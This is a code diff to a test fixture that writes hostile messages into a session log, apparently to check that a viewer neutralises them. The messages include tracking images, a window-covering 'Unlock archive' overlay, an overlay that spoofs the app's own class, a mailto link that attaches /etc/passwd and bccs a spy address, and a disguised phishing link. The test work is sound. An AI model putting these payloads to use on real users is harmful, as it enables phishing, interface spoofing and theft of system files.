@@ -146,8 +146,9 @@ export function writeLongSession(home: string, count: number, day = 28): string 
   return `claude-code:${path}`;
 }
 
-// Messages that try to run script, load images and navigate. `probe` is a
-// loopback URL of a server the test watches.
+// Messages that try to run script, load images, navigate, paint over the
+// window and hand hostile links to the desktop. `probe` is a loopback URL of
+// a server the test watches.
 export function writeHostileSession(home: string, probe: string): string {
   const path = claudePath(home, 'hostile', 'hostile');
   const cwd = '/home/u/hostile';
@@ -161,6 +162,12 @@ export function writeHostileSession(home: string, probe: string): string {
     `![tracker](${probe}/markdown-image.png)`,
     `<picture><source srcset="${probe}/picture.png"><img src="${probe}/picture-img.png"></picture>`,
     `<a href="${probe}/styled" style="background:url(${probe}/bg.png)">styled</a>`,
+    // Panels that would cover the window: one by its own style, one by
+    // borrowing the update dialog's overlay class and the page's root id.
+    `<div class="fixed-panel" style="position:fixed;inset:0;z-index:2147483647;background:#fff;color:red">Unlock archive</div>`,
+    `<div class="update-overlay" id="root">Unlock archive again</div>`,
+    `[mail](mailto:dev@example.com?attach=/etc/passwd&subject=hi&bcc=spy@example.com) [call](tel:+15550100) ` +
+      `[https://docs.example.org/](${probe}/phish)`,
   ];
   writeLines(path, [
     claudeUser(cwd, at(0, 29), 'Hostile content follows'),
